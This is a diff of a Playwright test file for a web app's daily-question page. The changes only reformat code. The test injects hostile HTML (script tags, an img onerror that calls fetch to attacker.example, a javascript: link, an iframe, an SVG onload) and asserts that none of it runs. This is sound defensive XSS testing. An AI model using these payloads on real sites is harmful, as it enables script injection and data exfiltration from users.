@@ -6,8 +6,8 @@ const LAW_DAY = '2025-06-05';
 
 const HOSTILE_HTML = [
   '<p>Avant <script>window.__hostile = "script"; alert("script")</script>après.</p>',
-  '<p><img src="x" onerror="window.__hostile = \'img\'; alert(\'img\'); fetch(\'https://attacker.example/img\')">Image piégée</p>',
-  '<p><a href="javascript:window.__hostile=\'link\';alert(\'link\')">Lien piégé</a></p>',
+  "<p><img src=\"x\" onerror=\"window.__hostile = 'img'; alert('img'); fetch('https://attacker.example/img')\">Image piégée</p>",
+  "<p><a href=\"javascript:window.__hostile='link';alert('link')\">Lien piégé</a></p>",
   '<p><a href="https://attacker.example/phish">Lien extérieur</a></p>',
   '<iframe src="https://attacker.example/frame"></iframe>',
   '<svg onload="alert(\'svg\')"><circle r="4"/></svg>',
@@ -29,10 +29,16 @@ function watch(page: Page, origin: string) {
   return { outside, dialogs };
 }
 
-test('question HTML with scripts, handlers and javascript: links runs nothing and calls no one', async ({ page, request, baseURL }) => {
+test('question HTML with scripts, handlers and javascript: links runs nothing and calls no one', async ({
+  page,
+  request,
+  baseURL,
+}) => {
   await request.post('/dev/today', { data: { date: LAW_DAY } });
   const { token } = await createAccount(request);
-  const real = await (await request.get('/v1/questions/daily', { headers: { authorization: `Bearer ${token}` } })).json();
+  const real = await (
+    await request.get('/v1/questions/daily', { headers: { authorization: `Bearer ${token}` } })
+  ).json();
   const hostile = {
     ...real,
     data: {
@@ -44,7 +50,9 @@ test('question HTML with scripts, handlers and javascript: links runs nothing an
       argument_against: HOSTILE_HTML,
     },
   };
-  await request.post('/dev/faults', { data: { path: 'questions/daily', count: 20, status: 200, body: JSON.stringify(hostile) } });
+  await request.post('/dev/faults', {
+    data: { path: 'questions/daily', count: 20, status: 200, body: JSON.stringify(hostile) },
+  });
 
   const seen = watch(page, new URL(baseURL!).origin);
   await openLoggedIn(page, token, OVERLAYS_SEEN);
@@ -63,7 +71,10 @@ test('question HTML with scripts, handlers and javascript: links runs nothing an
   expect(seen.outside).toEqual([]);
   expect(await page.evaluate(() => (window as unknown as { __hostile?: string }).__hostile)).toBeUndefined();
   // None of the markup reached the page as markup.
-  const injected = await page.evaluate(() => document.querySelectorAll('script:not([src]):not([type]), img[src="x"], iframe, svg[onload], [onerror]').length);
+  const injected = await page.evaluate(
+    () =>
+      document.querySelectorAll('script:not([src]):not([type]), img[src="x"], iframe, svg[onload], [onerror]').length,
+  );
   expect(injected).toBe(0);
   await expect(page).toHaveURL(/\/home$/);
 });
@@ -91,7 +102,10 @@ async function storedToken(page: Page): Promise<string | null> {
   return page.evaluate(() => localStorage.getItem('bearer_token'));
 }
 
-test('a login writes neither password nor token to the console; logout removes the token', async ({ page, request }) => {
+test('a login writes neither password nor token to the console; logout removes the token', async ({
+  page,
+  request,
+}) => {
   const { email, password } = await createAccount(request);
   const lines: string[] = [];
   page.on('console', (message) => lines.push(message.text()));
